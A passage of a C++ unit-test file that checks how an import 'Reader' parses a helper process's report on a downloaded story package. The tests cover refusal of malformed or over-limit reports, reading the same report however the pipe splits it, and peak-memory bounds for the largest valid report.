        FileDescriptor file(::openat(folder->get(), name.c_str(), O_WRONLY | O_CREAT, 0600));
        ASSERT_GE(file.get(), 0);
        writeAll(file.get(), text, name);
    };
    writeBeneath("index.html", "<p>Deep</p>");
    const ContentChecks files{{deep + "index.html", 11, 0}};
    auto trustedWithFewDescriptors = [&] {
        return test::inChildWithDescriptors(
            32, [&] { return std::string(trustworthyChecks(files, content) ? "yes" : "no"); });
    };
    EXPECT_EQ(trustedWithFewDescriptors(), "yes");
    writeBeneath("added.js", "let unlisted;");
    EXPECT_EQ(trustedWithFewDescriptors(), "no") << "a file the report did not list";
}

// The largest report within the bound, all two-byte fields, is refused as soon as it has more
// fields than a download could fill, without a copy of it: the Reader's peak memory grows by
// far less than 64 MiB (measured in a process of its own, whose peak starts where its parent
// was).
TEST(HelperReport, AReportOfTinyFieldsIsRefusedWithoutACopy) {
    std::string mebibyteOfFields;
    for (int i = 0; i < 1048576 / 2; ++i) mebibyteOfFields.append("a", 2);
    std::string report = reportOf({"7", "1"});
    for (int i = 0; i < 150; ++i) report += mebibyteOfFields;
    const HelperWork work{{"/d/story.zip"}, "/library/.import-x/content"};

    pid_t child = fork();
    if (child == 0) {
        auto peakKiB = [] {
            rusage usage{};
            ::getrusage(RUSAGE_SELF, &usage);
            return usage.ru_maxrss;
        };
        const long before = peakKiB();
        const std::string words = readerWords(report, work);
        const long grown = peakKiB() - before;
        _exit(words != "format: " + helperDiedWords ? 2 : grown > 64 * 1024 ? 3 : 0);
    }
    int status = 0;
    ASSERT_EQ(::waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_NE(WEXITSTATUS(status), 2) << "the report was not refused";
    EXPECT_NE(WEXITSTATUS(status), 3) << "the Reader's memory grew by more than 64 MiB";
    EXPECT_EQ(WEXITSTATUS(status), 0);
}

// A report reads the same however the pipe cuts it: whole, cut in two at every byte, or a byte
// at a time. A field's length counts across the cuts.
TEST(HelperReport, ReadsTheSameHoweverItIsCut) {
    const PlacedStory placed;
    const HelperWork& work = placed.work;
    const std::string died = "format: " + helperDiedWords;
    const struct {
        const char* name;
        std::string report;
        std::string words;
    } cases[] = {
        {"documents",
         reportOf({"index.html", "3", "1", "js/app.js", "4", "2"},
                  {"documents", "1", "index.html"}),
         "documents: 1"},
        {"a failure", reportOf({}, {"failure", "too-many-files"}),
         "format: This package contains too many files."},
        {"a document past the longest path",
         reportOf({}, {"documents", "1", std::string(pathLengthLimit + 1, 'a')}), died},
        {"cut off inside a field", reportOf({}, {"failure"}) + "too-many-files", died},
    };
    for (const auto& c : cases) {
        const std::string_view report = c.report;
        EXPECT_EQ(readerWords(c.report, work), c.words) << c.name;
        for (std::size_t cut = 0; cut <= report.size(); ++cut) {
            ASSERT_EQ(readerWords({report.substr(0, cut), report.substr(cut)}, work), c.words)
                << c.name << ", cut at " << cut;
        }
        std::vector<std::string_view> bytes;
        for (std::size_t at = 0; at < report.size(); ++at) bytes.push_back(report.substr(at, 1));
        EXPECT_EQ(readerWords(bytes, work), c.words) << c.name << ", a byte at a time";
    }
}

// A report is refused at the very byte where a count or a length passes what the download's
// limits allow, before any more of it is read.
TEST(HelperReport, IsRefusedTheMomentACountOrALengthPassesItsCap) {
    const HelperWork work{{"/d/story.zip"}, "/library/.import-x/content"};
    const std::string files = reportOf({"7", "1"});
    const std::string documents = reportOf({}, {"documents"});
    const std::string failure = reportOf({}, {"failure"});
    std::string everyFile = files;
    for (int i = 0; i < entryCountLimit; ++i) everyFile += reportOf({std::to_string(i), "0", "0"});
    const struct {
        const char* name;
        std::string report;
    } cases[] = {
        {"a document past the longest path",
         documents + reportOf({"1"}) + std::string(pathLengthLimit + 1, 'a')},
        {"a file's path past the longest path", files + std::string(pathLengthLimit + 1, 'a')},
        {"a failure's parameter past a folder joined with a path",
         failure + reportOf({"system", "open"}) + std::string(2 * pathLengthLimit + 1, 'a')},
        {"more documents than a download holds",
         documents + reportOf({std::to_string(entryCountLimit + 1)})},
        {"more files than a download holds", everyFile + reportOf({"more"})},
        {"more parameters than a failure takes",
         failure + reportOf({"system", "open", "/d/story.zip", "2", "more"})},
        {"a kind the helper does not write", reportOf({}, {"format"})},
        {"a size that is no number", files + reportOf({"a", "-1"})},
        {"a CRC-32 past 32 bits", files + reportOf({"a", "0", "4294967296"})},
        {"a path listed twice", files + reportOf({"a", "0", "0", "a", "0", "0", ""})},
        {"a field after the documents", documents + reportOf({"1", "index.html", "more"})},
    };
    for (const auto& c : cases) {
        HelperReport reading(work);
        const std::string_view report = c.report;
        EXPECT_TRUE(reading.take(report.substr(0, report.size() - 1))) << c.name;
        EXPECT_FALSE(reading.take(report.substr(report.size() - 1))) << c.name;
        EXPECT_FALSE(reading.take(reportOf({"0"}))) << c.name << ": nothing more is taken";
    }
}

// 15 folders of 255 bytes each, the path to the files of the largest honest report.
std::string deepestFolders() {
    std::string folders;
    for (char letter = 'a'; letter < 'a' + 15; ++letter) folders += std::string(255, letter) + "/";
    return folders;
}

// The name of the largest honest report's `file`: 255 bytes.
std::string deepestName(int file) {
    const std::string number = std::to_string(100000 + file);
    return std::string(255 - number.size() - 5, 'f') + number + ".html";
}

// A stand-in helper that writes the largest honest report as it goes: every file a download may
// hold in deepestFolders, each a document and with its checks.
int largestReportHelper(const std::vector<std::string>&) {
    const std::string folders = deepestFolders();
    writeAll(STDOUT_FILENO, reportOf({"7", "1"}), "the report");
    for (int file = 0; file < entryCountLimit; ++file) {
        writeAll(STDOUT_FILENO, reportOf({folders + deepestName(file), "0", "0"}), "the report");
    }
    writeAll(STDOUT_FILENO, reportOf({"", "documents", std::to_string(entryCountLimit)}),
             "the report");
    for (int file = 0; file < entryCountLimit; ++file) {
        writeAll(STDOUT_FILENO, reportOf({folders + deepestName(file)}), "the report");
    }
    return 0;
}
const test::StandIn largestReport("largest-report-helper", largestReportHelper);

// This process's peak memory in KiB since it was last reset, as the kernel counts it.
long peakKiB() {
    std::ifstream status("/proc/self/status");
    for (std::string line; std::getline(status, line);) {
        if (line.starts_with("VmHWM:")) return std::atol(line.c_str() + 6);
    }
    return -1;
}

// The largest honest report: every file a download may hold, at paths as long as Linux makes
// them, each reported as a document and with its checks. Read from a helper's pipe as it
// arrives, it is accepted, and the Reader's peak memory grows by less than the report's size
// plus 64 MiB: it never holds the report's text beside the content the report names. Its peak
// is first reset to what it holds.
TEST(HelperReport, TheLargestHonestReportCostsNoMoreThanItsSizePlus64MiB) {
    test::TemporaryDirectory dir;
    const fs::path content = dir / "content";
    // 15 folders and a file name of 255 bytes each: 4,095 bytes.
    const std::string folders = deepestFolders();
    fs::create_directories(content / folders);
    const FileDescriptor deepest(::open((content / folders).c_str(), O_PATH | O_DIRECTORY));
    ASSERT_GE(deepest.get(), 0);
    for (int file = 0; file < entryCountLimit; ++file) {
        FileDescriptor created(::openat(deepest.get(), deepestName(file).c_str(),
                                        O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0600));
        ASSERT_GE(created.get(), 0) << std::strerror(errno);
    }
    ASSERT_EQ(folders.size() + deepestName(0).size(), 4095u);

    std::size_t reportSize = reportOf({}, {"documents", std::to_string(entryCountLimit)}).size();
    for (int file = 0; file < entryCountLimit; ++file) {
        reportSize += reportOf({folders + deepestName(file)}).size() +
                      reportOf({folders + deepestName(file), "0", "0"}).size();
    }
    const FileDescriptor clearRefs(::open("/proc/self/clear_refs", O_WRONLY));
    ASSERT_EQ(::write(clearRefs.get(), "5", 1), 1);
    const long before = peakKiB();
    const test::Subprocess helper =
        test::startStandIn("largest-report-helper", {}, G_SUBPROCESS_FLAGS_STDOUT_PIPE);
    std::optional<CheckedContent> checked;
    EXPECT_NO_THROW(checked = contentFromHelper(helper.get(), {{"/d/story.zip"}, content}))
        << "the report was refused";
    [[maybe_unused]] const long grown = peakKiB() - before;
    for (int file = 0; file < entryCountLimit; ++file) {
        // Too long a path for remove_all.
        ::unlinkat(deepest.get(), deepestName(file).c_str(), 0);
    }
    ASSERT_TRUE(checked);
    const auto every = static_cast<std::size_t>(entryCountLimit);
    EXPECT_EQ(checked->documents.size(), every) << "the content was not all taken";
    EXPECT_EQ(checked->files.size(), every) << "the content was not all taken";
    ASSERT_GE(before, 0);
#ifndef __SANITIZE_ADDRESS__
    // AddressSanitizer pads and shadows every allocation: its peaks are not the Reader's.
    EXPECT_LE(grown, static_cast<long>(reportSize / 1024 + 64 * 1024))
        << "KiB the Reader's peak grew by, past the report's size plus 64 MiB";
#endif
}

}  // namespace
}  // namespace quorvane
